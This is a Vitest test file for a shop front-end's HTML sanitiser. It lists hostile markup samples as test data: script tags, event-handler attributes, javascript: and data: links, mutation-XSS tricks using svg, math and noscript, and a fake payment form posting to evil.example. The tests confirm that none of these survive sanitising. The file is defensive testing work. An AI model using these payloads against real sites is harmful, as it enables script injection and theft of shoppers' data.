// @vitest-environment jsdom
// The sanitiser walks the document tree; jsdom walks it as browsers do (happy-dom does not).
import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { loadPurifier, sanitize } from './markup.ts';

/**
 * Written out by hand instead of imported from markup-rules.ts, so an element added to
 * ALLOWED_TAGS and left in a hostile sample's output still fails here until this list is changed
 * too.
 */
const ALLOWED = new Set(
  'a abbr b bdi bdo br del div em h1 h2 h3 h4 h5 h6 hr i ins li mark ol p s small span strong sub sup table tbody td th thead tr u ul'.split(
    ' ',
  ),
);

/** Hostile markup as a broken or hijacked shop could send it in a price or a description. */
const HOSTILE: [string, string][] = [
  ['a script', '<p>Akcija<script>window.__ran = "script"</script></p>'],
  ['a script between allowed text', '<p>a<script>window.__ran = "nested"</script>b</p>'],
  ['an image error handler', '<img src="x" onerror="window.__ran = \'img\'">'],
  ['a click handler', '<b onclick="window.__ran = \'click\'">Klikni</b>'],
  ['a mouse handler on a link', '<a href="https://lipa.si" onmouseover="window.__ran = 1">x</a>'],
  ['a body load handler', '<body onload="window.__ran = \'body\'"><p>x</p></body>'],
  [
    'a toggle handler',
    '<details open ontoggle="window.__ran = \'toggle\'"><summary>x</summary></details>',
  ],
  ['a focus handler', '<span tabindex="0" autofocus onfocus="window.__ran = \'focus\'">x</span>'],
  ['a javascript: link', '<a href="javascript:window.__ran = \'link\'">klik</a>'],
  ['a javascript: link in mixed case', '<a href=" JaVaScRiPt:window.__ran=1">klik</a>'],
  ['a javascript: link hidden by a tab', '<a href="jav&#x09;ascript:window.__ran=1">klik</a>'],
  ['a data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">klik</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">klik</a>'],
  ['a style element', '<style>body { display: none }</style><p>x</p>'],
  ['a style attribute', '<p style="position: fixed; inset: 0; background: red">x</p>'],
  [
    'a payment form',
    '<form action="https://evil.example/pay" method="post"><input name="card"><input type="submit"><button>Plačaj</button></form>',
  ],
  ['a select and text area', '<select><option>1</option></select><textarea>x</textarea>'],
  ['an image input', '<input type="image" src="x" onerror="window.__ran = \'input\'">'],
  ['a button with a form action', '<button formaction="javascript:window.__ran=1">x</button>'],
  [
    'an iframe',
    '<iframe src="https://evil.example" srcdoc="<script>parent.__ran=1</script>"></iframe>',
  ],
  ['a frame set', '<frameset><frame src="https://evil.example"></frameset>'],
  ['an object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['an svg with a script', '<svg><script>window.__ran = "svg"</script></svg>'],
  ['an svg load handler', '<svg onload="window.__ran = \'svg-load\'"><circle r="5"/></svg>'],
  [
    'an svg link',
    '<svg><a xlink:href="javascript:window.__ran=1"><text x="0" y="20">x</text></a></svg>',
  ],
  [
    'an svg animation setting a link',
    '<svg><a><animate attributeName="href" values="javascript:window.__ran=1"/><text>x</text></a></svg>',
  ],
  [
    'a math element smuggling a style',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran=\'math\'">',
  ],
  [
    'an svg closing a paragraph',
    '<svg></p><style><a id="</style><img src=1 onerror=window.__ran=1>">',
  ],
  [
    'a noscript title',
    '<noscript><p title="</noscript><img src=x onerror=window.__ran=1>"></noscript>',
  ],
  ['a template', '<template><script>window.__ran = "template"</script></template>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__ran=1">'],
  ['a base address', '<base href="javascript:/"><a href="/x">x</a>'],
  ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a media error handler', '<video><source onerror="window.__ran = \'video\'"></video>'],
  [
    'an element clobbering the app',
    '<p id="app" name="shopNav" data-x="1" aria-hidden="true">x</p>',
  ],
];

/** Elements and attributes left in the sanitised markup, parsed as the screen parses it. */
function parse(markup: string) {
  // The host stays out of the document. The answer is in document order and leaves out the host
  // itself, so the link test can take the first entry as its link.
  const host = document.createElement('div');
  host.innerHTML = markup;
  return Array.from(host.querySelectorAll('*'));
}

/**
 * Shows `markup` in a page that runs scripts, then sets off every event a
 * shopper or the page could cause on every element; answers what ran.
 */
async function whatRuns(markup: string): Promise<unknown> {
  // With the module name in a variable, TypeScript does not resolve the import and gives it no
  // types; the cast below supplies the few that are needed.
  const name = 'jsdom';
  const { JSDOM } = (await import(name)) as {
    JSDOM: new (
      html: string,
      opts: object,
    ) => { window: Window & typeof globalThis & { __ran?: unknown } };
  };
  // A new window for each call keeps `__ran` from carrying over between samples. The runScripts
  // setting makes jsdom run inline scripts and handler attributes; without it `__ran` would stay
  // undefined for any markup.
  const dom = new JSDOM(`<!doctype html><body><div id="shown">${markup}</div></body>`, {
    runScripts: 'dangerously',
  });
  const { window } = dom;
  for (const el of Array.from(window.document.querySelectorAll('#shown, #shown *'))) {
    // Handlers such as onerror are set off by hand, so the result does not depend on a picture
    // really failing to load.
    for (const type of ['click', 'error', 'load', 'mouseover', 'focus', 'toggle', 'animationend'])
      el.dispatchEvent(new window.Event(type));
    // The plain Event sent above reaches click handlers but does not follow a link; click() does,
    // which is what would run a javascript: address.
    if (el.localName === 'a') (el as HTMLAnchorElement).click();
  }
  // Gives work that the clicks put off to a later turn the chance to run before the result is
  // read.
  await new Promise((resolve) => window.setTimeout(resolve, 0));
  // Has to be read before close(), which tears the window down.
  const ran = window.__ran;
  window.close();
  return ran;
}

/** Checks that sanitised markup holds nothing active, and that nothing runs when it is shown. */
async function expectHarmless(clean: string) {
  // Three checks that back each other up: the parsed elements and attributes, the raw string, and
  // what happens when a page shows it. A sample that comes back as text alone has no elements, so
  // the loop passes it at once.
  for (const el of parse(clean)) {
    expect(ALLOWED.has(el.localName), `<${el.localName}> in ${clean}`).toBe(true);
    for (const { name, value } of Array.from(el.attributes)) {
      // The rel and target that purifier.ts sets on links are not in this pattern and may stay. A
      // link whose href was removed passes as well, since the next check looks at an href only
      // when there is one.
      expect(name, clean).not.toMatch(/^on|^style$|^id$|^name$|^data-|^aria-|^src$|^action$/);
      if (name === 'href') expect(value.trim(), clean).toMatch(/^(https?:|mailto:|tel:)/i);
    }
  }
  // Looks for a literal less-than sign before the name, so escaped text such as &lt;script does
  // not count as an element.
  expect(clean).not.toMatch(
    /<(form|input|button|select|textarea|iframe|frame|svg|math|style|script)\b/i,
  );
  expect(await whatRuns(clean)).toBeUndefined();
}

describe('markup from the shop before the sanitiser has arrived', () => {
  it.each(HOSTILE)('shows %s without anything active', async (_, html) => {
    // `purify` and `loading` live in the module, so a fresh copy is needed to start with no
    // sanitiser. sanitize then runs right after the import, before one can arrive, and a sample
    // that is not plain formatting takes the textOf path: 'a script' comes out as "Akcija".
    vi.resetModules();
    const early = await import('./markup.ts');
    await expectHarmless(early.sanitize(html));
  });

  it('shows a sale price at once, as the shop wrote it', async () => {
    vi.resetModules();
    // Makes any load of the sanitiser fail. If the price were not taken as plain formatting,
    // sanitize would answer its text alone and the del and ins elements expected below would be
    // missing.
    vi.doMock('dompurify', () => {
      throw new Error('the sanitiser is not needed for plain formatting');
    });
    const early = await import('./markup.ts');
    const host = document.createElement('span');
    host.innerHTML = early.sanitize('<del>69,00&nbsp;&euro;</del> <ins class="amount">50,90</ins>');
    // The entities differ because innerHTML is written anew from the parsed tree: &euro; becomes
    // the character itself, while a no-break space is always written as &nbsp;.
    expect(host.innerHTML).toBe('<del>69,00&nbsp;€</del> <ins class="amount">50,90</ins>');
    // The next block loads the real dompurify, which this mock would otherwise replace.
    vi.doUnmock('dompurify');
  });
});

describe('markup from the shop', () => {
  // The promise is returned so that the tests wait for it. From then on the `sanitize` imported at
  // the top hands markup that is not plain formatting to purify instead of falling back to textOf.
  beforeAll(() => loadPurifier());

  it.each(HOSTILE)('shows %s without anything active', async (_, html) => {
    await expectHarmless(sanitize(html));
  });

  it.each([
    ['an image error handler', '<img src="x" onerror="window.__ran = 1">'],
    ['a click handler', '<b onclick="window.__ran = 1">x</b>'],
    ['a script', '<script>window.__ran = 1</script>'],
  ])('is checked by a page that does run %s when it is not sanitised', async (_, html) => {
    // The control for expectHarmless: its undefined means something only if whatRuns does notice a
    // handler or script. Each sample sets `__ran` to 1, so exactly 1 must come back.
    expect(await whatRuns(html)).toBe(1);
  });

  // All four are formatting without links, so plainFormatting answers them and purify is not
  // called, although it is loaded by now.
  it.each([
    [
      'a sale price',
      '<del><span class="amount">69,00&nbsp;&euro;</span></del> <ins><span class="amount">50,90&nbsp;&euro;</span></ins>',
      '<del><span class="amount">69,00&nbsp;€</span></del> <ins><span class="amount">50,90&nbsp;€</span></ins>',
    ],
    ['the currency sign', '&euro;', '€'],
    [
      'a description',
      '<p>Pulover iz <strong>merino</strong> volne.</p><ul><li>Garancija 2 leti</li></ul>',
      '<p>Pulover iz <strong>merino</strong> volne.</p><ul><li>Garancija 2 leti</li></ul>',
    ],
    ['text with a less-than sign', 'Cena &lt; 10 €', 'Cena &lt; 10 €'],
  ])('keeps %s as the shop wrote it', (_, html, shown) => {
    const host = document.createElement('span');
    host.innerHTML = sanitize(html);
    expect(host.innerHTML).toBe(shown);
  });

  // SAFE_LINK needs a scheme at the start, so the relative /product/pulover loses its href just as
  // ftp: does. The null in the table is what getAttribute gives for a missing attribute.
  it.each([
    ['https://lipa.si/o-nas', 'https://lipa.si/o-nas'],
    ['mailto:info@lipa.si', 'mailto:info@lipa.si'],
    ['tel:+38612345678', 'tel:+38612345678'],
    ['/product/pulover', null],
    ['ftp://lipa.si', null],
  ])('keeps a link to %s only when it is a web, mail or phone address', (href, kept) => {
    const [a] = parse(sanitize(`<a href="${href}" target="_self">povezava</a>`));
    expect(a?.getAttribute('href')).toBe(kept);
    // rel and target are set by the hook in purifier.ts on every link, with or without an href;
    // the _self in the input must not survive. The text stays in each case.
    expect(a?.getAttribute('rel')).toBe('noopener noreferrer');
    expect(a?.getAttribute('target')).toBe('_blank');
    expect(a?.textContent).toBe('povezava');
  });

  // These leave sanitize at its first check, before anything is parsed; without it, String(null)
  // would show the word "null".
  it.each([null, undefined, ''])('shows nothing for %j', (html) => {
    expect(sanitize(html)).toBe('');
  });
});

describe('markup when the document model lets the sanitiser down', () => {
  // Both steps are needed: one lifts the mock from later imports, the other drops the module
  // copies that already hold the fake sanitiser.
  afterEach(() => {
    vi.doUnmock('dompurify');
    vi.resetModules();
  });

  it('shows the text alone, never what got through', async () => {
    // A sanitiser that returns its input, as one does when the tree walk stops early.
    vi.resetModules();
    // purifier.ts calls the default export and addHook while it loads, so the fake must offer
    // both, or the load itself would fail.
    vi.doMock('dompurify', () => ({
      default: () => ({ addHook() {}, sanitize: (html: string) => html }),
    }));
    const { sanitize: guarded, loadPurifier: load } = await import('./markup.ts');
    await load();
    // The fake hands the script back, onlyAllowed meets an element outside ALLOWED_TAGS, and
    // textOf drops the script with its content before reading the text: "a" and "b" remain.
    expect(guarded('<p>a<script>alert(1)</script>b</p>')).toBe('ab');
    // textOf reads the text as "Klik <3" and escapes it again, so it can still be set as innerHTML
    // without opening an element.
    expect(guarded('<b onclick="alert(1)">Klik &lt;3</b>')).toBe('Klik &lt;3');
    expect(guarded('<a href="javascript:alert(1)">x</a>')).toBe('x');
    // Plain formatting returns before purify is asked, so a price keeps its elements even with a
    // faulty sanitiser.
    expect(guarded('<del>69,00</del> <ins>50,90</ins>')).toBe('<del>69,00</del> <ins>50,90</ins>');
  });
});
